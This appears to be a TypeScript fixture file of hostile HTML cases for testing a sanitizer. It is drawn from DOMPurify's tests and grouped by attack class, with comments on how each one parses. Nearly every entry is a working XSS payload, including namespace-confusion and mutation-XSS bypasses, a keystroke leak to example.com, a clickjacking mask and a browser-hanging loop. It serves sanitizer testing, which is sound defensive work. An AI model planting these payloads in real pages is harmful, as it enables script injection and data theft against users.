// Payloads of DOMPurify's test fixtures (test/fixtures/expect.mjs at 1fa97e8f, Apache-2.0), sorted by attack
// class. Our own cases are in hostileHtml.ts, which adds these to its groups.
import type { HostileCase } from './hostileHtml.ts';

/**
 * Real script elements stand beside text that only looks like one, so matching on the word script
 * gives wrong answers both ways. In id 57 the second opening bracket falls inside the b tag, which
 * makes it an attribute name and leaves alert(57) as plain text; in id 58 the tag name runs on to
 * "script<b", an unknown element. Id 91 goes the other way: the question-mark tag ends at its
 * first closing bracket, quotes or not, and the script after it is live. Many titles repeat, so
 * use the div id, which often matches the alert number, to tell cases apart.
 */
export const scriptElements: readonly HostileCase[] = [
  {
    title: 'fixture',
    html: '<div id="4">0?<script>Worker("#").onmessage=function(_)eval(_.data)</script> :postMessage(importScripts(\'data:;base64,cG9zdE1lc3NhZ2UoJ2FsZXJ0KDEpJyk\'))//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: "<div id=\"5\"><script>crypto.generateCRMFRequest('CN=0',0,0,null,'alert(5)',384,null,'rsa-dual-use')</script>//[\"'`-->]]>]</div>",
  },
  {
    title: 'fixture',
    html: '<div id="6"><script>({set/**/$($){_/**/setter=$,_=1}}).$=alert</script>//["\'`-->]]>]</div>',
  },
  { title: 'fixture', html: '<div id="15"><script>({0:#0=alert/#0#/#0#(0)})</script>//["\'`-->]]>]</div>' },
  {
    title: 'fixture',
    html: '<div id="20"><script>ReferenceError.prototype.__defineGetter__(\'name\', function(){alert(20)}),x</script>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="21"><script>Object.__noSuchMethod__ = Function,[{}][0].constructor._(\'alert(21)\')()</script>//["\'`-->]]>]</div>',
  },
  { title: 'fixture', html: '<div id="25"><script src="#">{alert(25)}</script>;1//["\'`-->]]>]</div>' },
  {
    title: 'fixture',
    html: '<div id="48"><SCRIPT FOR=document EVENT=onreadystatechange>alert(48)</SCRIPT>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: "<div id=\"54\"><script>[{'a':Object.prototype.__defineSetter__('b',function(){alert(arguments[0])}),'b':['secret']}]</script>//[\"'`-->]]>]</div>",
  },
  {
    title: 'fixture',
    html: '<div id="57"><b <script>alert(57)//</script>0</script></b>//["\'`-->]]>]</div>',
  },
  { title: 'fixture', html: '<div id="58"><b><script<b></b><alert(58)</script </b></b>//["\'`-->]]>]</div>' },
  {
    title: 'fixture',
    html: '<div id="59"><div id="div1"><input value="``onmouseover=alert(59)"></div> <div id="div2"></div><script>document.getElementById("div2").innerHTML = document.getElementById("div1").innerHTML;</script>//["\'`-->]]>]</div>',
  },
  { title: 'fixture', html: '<div id="75"><script<{alert(75)}/></script </>//["\'`-->]]>]</div>' },
  {
    title: 'fixture',
    html: '<div id="91">[A]\n<? foo="><script>alert(91)</script>">\n<! foo="><script>alert(91)</script>">\n</ foo="><script>alert(91)</script>">\n[B]\n<? foo="><x foo=\'?><script>alert(91)</script>\'>">\n[C]\n<! foo="[[[x]]"><x foo="]foo><script>alert(91)</script>">\n[D]\n<% foo><x foo="%><script>alert(91)</script>">//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="102"><img src="x` `<script>alert(102)</script>"` `>//["\'`-->]]>]</div>',
  },
  {
    title: 'window.open',
    html: '<div id="120"><script>\nfunction makePopups(){\n    for (i=1;i<6;i++) {\n        window.open(\'popup.html\',\'spam\'+i,\'width=50,height=50\');\n    }\n}\n</script>\n<body>\n<a href="#" onclick="makePopups()">Spam</a>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="123"><span class=foo>Some text</span>\n<a class=bar href="http://www.example.org">www.example.org</a>\n<script src="http://code.jquery.com/jquery-1.4.4.js"></script>\n<script>\n$("span.foo").click(function() {\nalert(\'foo\');\n$("a.bar").click();\n});\n$("a.bar").click(function() {\nalert(\'bar\');\nlocation="http://html5sec.org";\n});\n</script>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="124"><script src="/example.com\foo.js"></script> // Safari 5.0, Chrome 9, 10\n<script src="\\example.com\foo.js"></script> // Safari 5.0//["\'`-->]]>]</div>',
  },
];

/**
 * Where a comment or quoted value ends decides whether a handler here is live. In id 37 the
 * comment closes at the first "-->", although that sits in what looks like a quoted src, so the
 * second img is a real element with onerror. In the alert(39) case the odd opening tag ends at
 * once, and the rest is one img whose src swallows the other. Autofocus lets the focus handlers
 * fire without a click. Keep the u000b escapes in id 116: a vertical tab is not HTML whitespace,
 * and typing spaces instead would change the payload.
 */
export const eventHandlers: readonly HostileCase[] = [
  { title: 'Bypass using unknown attributes III', html: '<div wow=removeme onmouseover=alert(1)>text' },
  { title: 'fixture', html: '<div id="7"><input onfocus=alert(7) autofocus>//["\'`-->]]>]</div>' },
  {
    title: 'fixture',
    html: '<div id="8"><input onblur=alert(8) autofocus><input autofocus>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="12"><body onscroll=alert(12)><br><br><br><br><br><br>...<br><br><br><br><input autofocus>//["\'`-->]]>]</div>',
  },
  { title: 'fixture', html: '<div id="22"><input onblur=focus() autofocus><input>//["\'`-->]]>]</div>' },
  {
    title: 'fixture',
    html: '<div id="37"><!--<img src="--><img src=x onerror=alert(37)//">//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="38"><comment><img src="</comment><img src=x onerror=alert(38)//">//["\'`-->]]>]</div><div id="39"><!-- up to Opera 11.52, FF 3.6.28 -->',
  },
  { title: 'fixture', html: '<![><img src="]><img src=x onerror=alert(39)//">' },
  { title: 'fixture', html: '<div id="55"><video><source onerror="alert(55)">//["\'`-->]]>]</div>' },
  {
    title: 'fixture',
    html: '<div id="56"><video onerror="alert(56)"><source></source></video>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: "<div id=\"62\"><!-- IE 6-8 -->\n<x '=\"foo\"><x foo='><img src=x onerror=alert(62)//'>\n<!-- IE 6-9 -->\n<! '=\"foo\"><x foo='><img src=x onerror=alert(2)//'>\n<? '=\"foo\"><x foo='><img src=x onerror=alert(3)//'>//[\"'`-->]]>]</div>",
  },
  {
    title: 'fixture',
    html: '<div id="73"><event-source src="event.php" onload="alert(73)">//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="107"><title onpropertychange=alert(107)></title><title title=></title>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="108"><!-- IE 5-8 standards mode -->\n<a href=http://foo.bar/#x=`y></a><img alt="`><img src=xx onerror=alert(108)></a>">\n<!-- IE 5-9 standards mode -->\n<!a foo=x=`y><img alt="`><img src=xx onerror=alert(2)//">\n<?a foo=x=`y><img alt="`><img src=xx onerror=alert(3)//">//["\'`-->]]>]</div>',
  },
  {
    title: 'XML',
    html: '<div id="116"><div id="x">x</div>\n<xml:namespace prefix="t">\n<import namespace="t" implementation="#default#time2">\n<t:set attributeName="innerHTML" targetElement="x" to="<img\u000bsrc=x\u000bonerror\u000b=alert(116)>">//["\'`-->]]>]</div>',
  },
  { title: 'fixture', html: '<div id="133"><!-- `<img/src=xxx onerror=alert(133)//--!>//["\'`-->]]>]</div>' },
];

/**
 * Script schemes appear in attributes that navigate and in ones that do not. On a b element
 * neither href nor title is followed, so finding the text "javascript:" in the output does not by
 * itself prove that something can run. The whitespace cases put a character before the scheme,
 * either as a JavaScript escape such as u2028 or as an HTML reference that the parser decodes
 * first. The reference xA0 has no semicolon and still ends correctly, because the j that follows
 * is not a hex digit. Several cases pair the address with an on-handler, so dealing with the
 * address alone leaves alert(1) in place.
 */
export const scriptUrls: readonly HostileCase[] = [
  {
    title: 'safe usage of URI-like attribute values (see #135)',
    html: '<b href="javascript:alert(1)" title="javascript:alert(2)"></b>',
  },
  {
    title: 'JavaScript URIs using Unicode LS/PS I',
    html: "123<a href='\u2028javascript:alert(1)'>I am a dolphin!</a>",
  },
  {
    title: 'JavaScript URIs using Unicode LS/PS II',
    html: "123<a href='\u2028javascript:alert(1)'>I am a dolphin too!</a>",
  },
  {
    title: 'JavaScript URIs using Unicode Whitespace',
    html: "123<a href=' javascript:alert(1)'>CLICK</a><a href='&#xA0javascript:alert(1)'>CLICK</a><a href='&#x1680;javascript:alert(1)'>CLICK</a><a href='&#x180E;javascript:alert(1)'>CLICK</a><a href='&#x2000;javascript:alert(1)'>CLICK</a><a href='&#x2001;javascript:alert(1)'>CLICK</a><a href='&#x2002;javascript:alert(1)'>CLICK</a><a href='&#x2003;javascript:alert(1)'>CLICK</a><a href='&#x2004;javascript:alert(1)'>CLICK</a><a href='&#x2005;javascript:alert(1)'>CLICK</a><a href='&#x2006;javascript:alert(1)'>CLICK</a><a href='&#x2006;javascript:alert(1)'>CLICK</a><a href='&#x2007;javascript:alert(1)'>CLICK</a><a href='&#x2008;javascript:alert(1)'>CLICK</a><a href='&#x2009;javascript:alert(1)'>CLICK</a><a href='&#x200A;javascript:alert(1)'>CLICK</a><a href='&#x200B;javascript:alert(1)'>CLICK</a><a href='&#x205f;javascript:alert(1)'>CLICK</a><a href='&#x3000;javascript:alert(1)'>CLICK</a>",
  },
  { title: 'Image with JavaScript URI src (DoS on Firefox)', html: "<img src='javascript:while(1){}'>" },
  {
    title: 'Bypass using multiple unknown attributes',
    html: '<div onmouseout="javascript:alert(/superevr/)" x=yscript: n>@superevr</div>',
  },
  {
    title: 'Bypass using event handlers and unknown attributes',
    html: '<button remove=me onmousedown="javascript:alert(1);" onclick="javascript:alert(1)" >@giutro',
  },
  {
    title: 'Bypass using DOM bugs when dealing with JS URIs in arbitrary attributes',
    html: '<a href="javascript:123" onclick="alert(1)">CLICK ME (bypass by @shafigullin)</a>',
  },
  {
    title: 'Bypass using DOM bugs when dealing with JS URIs in arbitrary attributes (II)',
    html: '<isindex x="javascript:" onmouseover="alert(1)" label="variation of bypass by @giutro">',
  },
  {
    title: 'Bypass using unknown attributes V',
    html: '<isindex src="javascript:" onmouseover="alert(1)" label="bypass by @giutro" />',
  },
  {
    title: 'Bypass using JS URI in href',
    html: '<a href="javascript:123" onclick="alert(1)">CLICK ME (bypass by @shafigullin)</a>',
  },
  {
    title: 'fixture',
    html: '<div id="17"><?xml-stylesheet href="javascript:alert(17)"?><root/>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="32"><table background="javascript:alert(32)"></table>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="74"><a href="javascript:alert(74)"><event-source src="data:application/x-dom-event-stream,Event:click%0Adata:XXX%0A%0A" /></a>//["\'`-->]]>]</div>',
  },
];

/**
 * The same characters parse differently inside svg or math than in plain HTML. In the CDATA case,
 * the section is real because it sits in svg: it ends at "]]>", and the img after that is live.
 * Outside svg it would be a bogus comment ending at the first closing bracket, and that img would
 * stay inside a quoted value. Likewise, style within svg holds markup rather than raw text, so the
 * img in id 128 becomes an element. Id 137 has a plain "?" as its link and lets animate supply the
 * script address, so checking href values alone misses it.
 */
export const namespaces: readonly HostileCase[] = [
  {
    title: "Don't remove data URIs from SVG images (see #205)",
    html: '<svg><image id="v-146" width="500" height="500" xmlns:xlink="http://www.w3.org/1999/xlink" xlink:href="data:image/svg+xml;utf8,%3Csvg%20viewBox%3D%220%200%20100%20100%22%20height%3D%22100%22%20width%3D%22100%22%20xmlns%3D%22http%3A%2F%2Fwww.w3.org%2F2000%2Fsvg%22%20data-name%3D%22Layer%201%22%20id%3D%22Layer_1%22%3E%0A%20%20%3Ctitle%3ECompute%3C%2Ftitle%3E%0A%20%20%3Cg%3E%0A%20%20%20%20%3Crect%20fill%3D%22%239d5025%22%20ry%3D%229.12%22%20rx%3D%229.12%22%20height%3D%2253%22%20width%3D%2253%22%20y%3D%2224.74%22%20x%3D%2223.5%22%3E%3C%2Frect%3E%0A%20%20%20%20%3Crect%20fill%3D%22%23f58536%22%20ry%3D%229.12%22%20rx%3D%229.12%22%20height%3D%2253%22%20width%3D%2253%22%20y%3D%2222.26%22%20x%3D%2223.5%22%3E%3C%2Frect%3E%0A%20%20%3C%2Fg%3E%0A%3C%2Fsvg%3E" preserveratio="true" style="border-color: rgb(51, 51, 51); box-sizing: border-box; color: rgb(51, 51, 51); cursor: move; font-family: sans-serif; font-size: 14px; line-height: 20px; outline-color: rgb(51, 51, 51); text-size-adjust: 100%; column-rule-color: rgb(51, 51, 51); -webkit-font-smoothing: antialiased; -webkit-tap-highlight-color: rgba(0, 0, 0, 0); -webkit-text-emphasis-color: rgb(51, 51, 51); -webkit-text-fill-color: rgb(51, 51, 51); -webkit-text-stroke-color: rgb(51, 51, 51); user-select: none; vector-effect: non-scaling-stroke;"></image></svg>',
  },
  {
    title: 'Bypass using unknown attributes IV',
    html: '<input x=javascript: autofocus onfocus=alert(1)><svg id=1 onload=alert(1)></svg>',
  },
  {
    title: 'fixture',
    html: '<div id="11"><svg xmlns="http://www.w3.org/2000/svg"><g onload="javascript:alert(11)"></g></svg>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="18"><script xmlns="http://www.w3.org/1999/xhtml">alert(1)</script>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="24">1<set/xmlns=`urn:schemas-microsoft-com:time` style=`behAvior:url(#default#time2)` attributename=`innerhtml` to=`<img/src="x"onerror=alert(24)>`>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="27"><style>p[foo=bar{}*{-o-link:\'javascript:alert(27)\'}{}*{-o-link-source:current}*{background:red}]{background:green};</style>//["\'`-->]]>]</div><div id="28">1<animate/xmlns=urn:schemas-microsoft-com:time style=behavior:url(#default#time2)  attributename=innerhtml values=<img/src="."onerror=alert(28)>>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="35">1<a href=#><line xmlns=urn:schemas-microsoft-com:vml style=behavior:url(#default#vml);position:absolute href=javascript:alert(35) strokecolor=white strokeweight=1000px from=0 to=1000 /></a>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<!-- IE9+, FF4+, Opera 11.60+, Safari 4.0.4+, GC7+  -->\n<svg><![CDATA[><image xlink:href="]]><img src=x onerror=alert(2)//"></svg>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="47"><svg xmlns="http://www.w3.org/2000/svg"><script>alert(47)</script></svg>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="65"><svg onload="javascript:alert(65)" xmlns="http://www.w3.org/2000/svg"></svg>//["\'`-->]]>]</div><div id="66"><?xml version="1.0"?>',
  },
  {
    title: 'fixture',
    html: '<div id="68"><doc xmlns:xlink="http://www.w3.org/1999/xlink" xmlns:html="http://www.w3.org/1999/xhtml">\n    <html:style /><x xlink:href="javascript:alert(68)" xlink:type="simple">XXX</x>\n</doc>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="69"><card xmlns="http://www.wapforum.org/2001/wml"><onevent type="ontimer"><go href="javascript:alert(69)"/></onevent><timer value="1"/></card>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="81"><x xmlns:xlink="http://www.w3.org/1999/xlink" xlink:actuate="onLoad" xlink:href="javascript:alert(81)" xlink:type="simple"/>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="82"><?xml-stylesheet type="text/css" href="data:,*%7bx:expression(write(2));%7d"?>//["\'`-->]]>]</div><div id="83"><x:template xmlns:x="http://www.wapforum.org/2001/wml"  x:ontimer="$(x:unesc)j$(y:escape)a$(z:noecs)v$(x)a$(y)s$(z)cript$x:alert(83)"><x:timer value="1"/></x:template>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="84"><x xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load" ev:handler="javascript:alert(84)//#x"/>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="86"><body oninput=alert(86)><input autofocus>//["\'`-->]]>]</div><div id="87"><svg xmlns="http://www.w3.org/2000/svg">\n<a xmlns:xlink="http://www.w3.org/1999/xlink" xlink:href="javascript:alert(87)"><rect width="1000" height="1000" fill="white"/></a>\n</svg>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="95"><svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">\n<feImage>\n<set attributeName="xlink:href" to="data:image/svg+xml;charset=utf-8;base64,\nPHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciPjxzY3JpcHQ%2BYWxlcnQoMSk8L3NjcmlwdD48L3N2Zz4NCg%3D%3D"/>\n</feImage>\n</svg>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: "<div id=\"97\"><!-- IE 5-9 -->\n<div id=d><x xmlns=\"><iframe onload=alert(97)\"></div>\n<script>d.innerHTML+='';</script>\n<!-- IE 10 in IE5-9 Standards mode -->\n<div id=d><x xmlns='\"><iframe onload=alert(2)//'></div>\n<script>d.innerHTML+='';</script>//[\"'`-->]]>]</div>",
  },
  {
    title: 'fixture',
    html: '<div id="103"><script>history.pushState(0,0,\'/i/am/somewhere_else\');</script>//["\'`-->]]>]</div><div id="104"><svg xmlns="http://www.w3.org/2000/svg" id="foo">\n<x xmlns="http://www.w3.org/2001/xml-events" event="load" observer="foo" handler="data:image/svg+xml,%3Csvg%20xmlns%3D%22http%3A%2F%2Fwww.w3.org%2F2000%2Fsvg%22%3E%0A%3Chandler%20xml%3Aid%3D%22bar%22%20type%3D%22application%2Fecmascript%22%3E alert(104) %3C%2Fhandler%3E%0A%3C%2Fsvg%3E%0A#bar"/>\n</svg>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="121"><html xmlns="http://www.w3.org/1999/xhtml"\nxmlns:svg="http://www.w3.org/2000/svg">\n<body style="background:gray">\n<iframe src="http://example.com/" style="width:800px; height:350px; border:none; mask: url(#maskForClickjacking);"/>\n<svg:svg>\n<svg:mask id="maskForClickjacking" maskUnits="objectBoundingBox" maskContentUnits="objectBoundingBox">\n    <svg:rect x="0.0" y="0.0" width="0.373" height="0.3" fill="white"/>\n    <svg:circle cx="0.45" cy="0.7" r="0.075" fill="white"/>\n</svg:mask>\n</svg:svg>\n</body>\n</html>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="125"><?xml version="1.0"?><?xml-stylesheet type="text/xml" href="#stylesheet"?><!DOCTYPE doc [<!ATTLIST xsl:stylesheet  id    ID    #REQUIRED>]><svg xmlns="http://www.w3.org/2000/svg">    <xsl:stylesheet id="stylesheet" version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform">        <xsl:template match="/">            <iframe xmlns="http://www.w3.org/1999/xhtml" src="javascript:alert(125)"></iframe>        </xsl:template>    </xsl:stylesheet>    <circle fill="red" r="40"></circle></svg>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="128"><svg><style><img/src=x onerror=alert(128)// </b>//["\'`-->]]>]</div>',
  },
  {
    title: 'Inline SVG (data-uri)',
    html: '<div id="129"><svg><image style=\'filter:url("data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22><script>parent.alert(129)</script></svg>")\'>\n<!--\nSame effect with\n<image filter=\'...\'>\n-->\n</svg>//["\'`-->]]>]</div>',
  },
  {
    title: 'MathML',
    html: '<div id="130"><math href="javascript:alert(130)">CLICKME</math>\n<math>\n<!-- up to FF 13 -->\n<maction actiontype="statusline#http://google.com" xlink:href="javascript:alert(2)">CLICKME</maction>\n\n<!-- FF 14+ -->\n<maction actiontype="statusline" xlink:href="javascript:alert(3)">CLICKME<mtext>http://http://google.com</mtext></maction>\n</math>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="132"><!doctype html>\n<form>\n<label>type a,b,c,d - watch the network tab/traffic (JS is off, latest NoScript)</label>\n<br>\n<input name="secret" type="password">\n</form>\n<!-- injection --><svg height="50px">\n<image xmlns:xlink="http://www.w3.org/1999/xlink">\n<set attributeName="xlink:href" begin="accessKey(a)" to="//example.com/?a" />\n<set attributeName="xlink:href" begin="accessKey(b)" to="//example.com/?b" />\n<set attributeName="xlink:href" begin="accessKey(c)" to="//example.com/?c" />\n<set attributeName="xlink:href" begin="accessKey(d)" to="//example.com/?d" />\n</image>\n</svg>//["\'`-->]]>]</div>',
  },
  {
    title: 'SVG',
    html: '<div id="137"><svg>\n<a xmlns:xlink="http://www.w3.org/1999/xlink" xlink:href="?">\n<circle r="400"></circle>\n<animate attributeName="xlink:href" begin="0" from="javascript:alert(137)" to="&" />\n</a>//["\'`-->]]>]</div>',
  },
  {
    title: 'Tests against additional problems regarding HTML inside MathML 1/2',
    html: '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=\'alert(1)\'>"></style></h1>',
  },
];

/**
 * These cases turn on markup that reads one way on a first parse and another way on the next, so
 * the broken nesting is the payload and must not be tidied. With scripting off, the comment inside
 * noscript hides the img; with scripting on, noscript is raw text that ends at its first closing
 * tag, and the img is live. In nesting case 1/5 the early form end tag lets a second form nest.
 * Once written out and parsed again, the inner form is dropped, mglyph lands directly in mtext as
 * MathML, and the style content turns from text into an img element.
 */
export const mutation: readonly HostileCase[] = [
  { title: 'mXSS Variation I', html: '<listing>&lt;img onerror="alert(1);//" src=x&gt;<t t></listing>' },
  { title: 'mXSS Variation II', html: "<img src=x id/=' onerror=alert(1)//'>" },
  {
    title: 'Textarea and comments enabling img element',
    html: '<textarea>@shafigullin</textarea><!--</textarea><img src=x onerror=alert(1)>-->',
  },
  {
    title: 'Img element inside noscript terminated inside comment',
    html: '<b><noscript><!-- </noscript><img src=x onerror=alert(1) --></noscript>',
  },
  {
    title: 'Img element inside noscript terminated inside attribute',
    html: '<b><noscript><a alt="</noscript><img src=x onerror=alert(1)>"></noscript>',
  },
  {
    title: 'Img element inside shadow DOM template',
    html: '<body><template><s><template><s><img src=x onerror=alert(1)>@shafigullin</s></template></s></template>',
  },
  {
    title: 'Img inside style inside broken option element',
    html: '\u0001<option><style></option></select><b><img src=x onerror=alert(1)></style></option>',
  },
  { title: 'Iframe inside option element', html: '<option><iframe></select><b><script>alert(1)</script>' },
  {
    title: 'Image after style to trick jQuery tag-completion',
    html: '<b><style><style/><img src=x onerror=alert(1)>',
  },
  {
    title: 'Image after self-closing style to trick jQuery tag-completion',
    html: '<b><style><style////><img src=x onerror=alert(1)></style>',
  },
  { title: 'fixture', html: '<div id="43"><?xml version="1.0" standalone="no"?>' },
  {
    title: 'XMP',
    html: "<div id=\"134\"><xmp>\n<%\n</xmp>\n<img alt='%></xmp><img src=xx onerror=alert(134)//'>\n\n<script>\nx='<%'\n</script> %>/\nalert(2)\n</script>\n\nXXX\n<style>\n*['<!--']{}\n</style>\n-->{}\n*{color:red}</style>//[\"'`-->]]>]</div>",
  },
  {
    title: 'Tests against mXSS behavior with SVG in Chrome 77 and alike 1/2',
    html: '<svg></p><textarea><title><style></textarea><img src=x onerror=alert(1)></style></title></svg>',
  },
  {
    title: 'Tests against mXSS behavior with SVG in Chrome 77 and alike 2/2',
    html: '<svg></p><title><a id="</title><img src=x onerror=alert()>"></textarea></svg>',
  },
  {
    title: 'Tests against mXSS behavior with MathML in Chrome 77 and alike',
    html: '<math></p><textarea><mi><style></textarea><img src=x onerror=alert(1)></mi></math>',
  },
  {
    title: 'Tests against mXSS behavior with SVG Templates in Chrome 77 and alike',
    html: '<svg></p><title><template><style></title><img src=x onerror=alert(1)>',
  },
  {
    title: 'Tests against mXSS behavior with MathML Templates in Chrome 77 and alike',
    html: '<math></br><textarea><mtext><template><style></textarea><img src=x onerror=alert(1)>',
  },
  {
    title: 'Tests against mXSS behavior with embedded MathML/SVG',
    html: '<svg></p><math><title><style><img src=x onerror=alert(1)></style></title>',
  },
  {
    title: 'Tests against attribute-based mXSS behavior 1/3',
    html: '<svg><p><style><g title="</style><img src=x onerror=alert(1)>">',
  },
  {
    title: 'Tests against attribute-based mXSS behavior 2/3',
    html: '<svg><foreignobject><p><style><p title="</style><iframe onload&#x3d;alert(1)<!--"></style>',
  },
  {
    title: 'Tests against attribute-based mXSS behavior 3/3',
    html: '<math><annotation-xml encoding="text/html"><p><style><p title="</style><iframe onload&#x3d;alert(1)<!--"></style>',
  },
  {
    title: 'Tests against nesting-based mXSS behavior 1/5',
    html: '<form><math><mtext></form><form><mglyph><style><img src=x onerror=alert(1)>',
  },
  {
    title: 'Tests against nesting-based mXSS behavior 2/5',
    html: '<math><mtext><table><mglyph><style><math href=javascript:alert(1)>CLICKME</math>',
  },
  {
    title: 'Tests against nesting-based mXSS behavior 3/5',
    html: '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=alert(1)&gt;">',
  },
  {
    title: 'Tests against nesting-based mXSS behavior 4/5',
    html: '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=alert(1) src>">',
  },
  {
    title: 'Tests against nesting-based mXSS behavior 5/5',
    html: '<math><mtext><table><mglyph><svg><mtext><style><path id="</style><img onerror=alert(1) src>">',
  },
  {
    title: 'Test against fake-element-based namepsace-confusion abusing mXSS attacks 1/2',
    html: 'a<svg><xss><desc><noscript>&lt;/noscript>&lt;/desc>&lt;s>&lt/s>&lt;style>&lt;a title="&lt;/style>&lt;img src onerror=alert(1)>">',
  },
  {
    title: 'Test against fake-element-based namepsace-confusion abusing mXSS attacks 2/2',
    html: "<math><mtext><option><FAKEFAKE><option></option><mglyph><svg><mtext><style><a title=\"</style><img src='#' onerror='alert(1)'>\">",
  },
  {
    title: 'Tests against removal of templates inside select elements',
    html: '<select><template><img src=x onerror=alert(1)></template></select>',
  },
];

/**
 * CSS is mixed here with handlers that hide behind it. An unquoted style value ends at the first
 * space, so in id 70 the value is "width:1px;filter:glow" and onfilterchange is an attribute of
 * its own. Backticks are not quotes in HTML, so in id 16 they belong to the values. A style
 * element ends at its first end tag even when that tag seems to be inside a quoted src, which
 * makes the second img of id 40 live. The links in id 33 look nested, but the parser closes the
 * first when the second opens. Some entries hold two numbered payloads, such as 9 and 10.
 */
export const styles: readonly HostileCase[] = [
  {
    title: 'fixture',
    html: '<div id="9"><a style="-o-link:\'javascript:alert(9)\';-o-link-source:current">X</a>//["\'`-->]]>]</div>\n\n<div id="10"><video poster=javascript:alert(10)//></video>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="16">X<x style=`behavior:url(#default#time2)` onbegin=`alert(16)` >//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="33"><a style="pointer-events:none;position:absolute;"><a style="position:absolute;" onclick="alert(33);">XXX</a></a><a href="javascript:alert(2)">XXX</a>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="36"><a style="behavior:url(#default#AnchorClick);" folder="javascript:alert(36)">XXX</a>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="40"><style><img src="</style><img src=x onerror=alert(40)//">//["\'`-->]]>]</div>',
  },
  { title: 'fixture', html: '<div id="41"><li style=list-style:url() onerror=alert(41)></li>' },
  {
    title: 'fixture',
    html: '<div style=content:url(data:image/svg+xml,%3Csvg/%3E);visibility:hidden onload=alert(41)></div>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="70"><div style=width:1px;filter:glow onfilterchange=alert(70)>x</div>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="93"><div style="list-style:url(http://foo.f)\u0010url(javascript:alert(93));">X</div>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="98"><div id=d><div style="font-family:\'sans\u0017\u0002F\u0002A\u0012\u0002A\u0002F\u0003B color\u0003Ared\u0003B\'">X</div></div>\n<script>with(document.getElementById("d"))innerHTML=innerHTML</script>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="114"><x style="background:url(\'x[a];color:red;/*\')">XXX</x>//["\'`-->]]>]</div><div id="115"><!--[if]><script>alert(115)</script -->\n<!--[if<img src=x onerror=alert(2)//]> -->//["\'`-->]]>]</div>',
  },
  {
    title: 'view-source',
    html: '<div id="119"><iframe src="view-source:http://www.example.org/" frameborder="0" style="width:400px;height:180px"></iframe>',
  },
  {
    title: 'fixture',
    html: '<div id="126"><object id="x" classid="clsid:CB927D12-4FF7-4a9e-A169-56E4B8A75598"></object>\n<object classid="clsid:02BF25D5-8C17-4B23-BC80-D3488ABDDC6B" onqt_error="alert(126)" style="behavior:url(#x);"><param name=postdomevents /></object>//["\'`-->]]>]</div>',
  },
];

/**
 * The dangerous part often sits on a different element from the one that acts. In id 42 the link
 * has no scheme of its own and takes one from the base element, so looking at the link alone shows
 * nothing. In id 1 the button stands outside the form, joins it through the form attribute and
 * brings its own formaction. Objects and embeds can also carry a whole text/html document in a
 * data: address, with no script scheme to find. Ids 117 and 122 only frame an ordinary page and
 * raise no alert, so a test that waits for one learns nothing from them.
 */
export const embedding: readonly HostileCase[] = [
  {
    title: 'fixture',
    html: '<div id="1"><form id="foobar"></form><button form="foobar" formaction="javascript:alert(1)">X</button>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="3"><meta charset="x-imap4-modified-utf7">&<script&S1&TS&1>alert&A7&(1)&R&UA;&&<&A9&11/script&X&>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="23"><form id=foobar onforminput=alert(23)><input></form><button form=test onformchange=alert(2)>X</button>//["\'`-->]]>]</div>',
  },
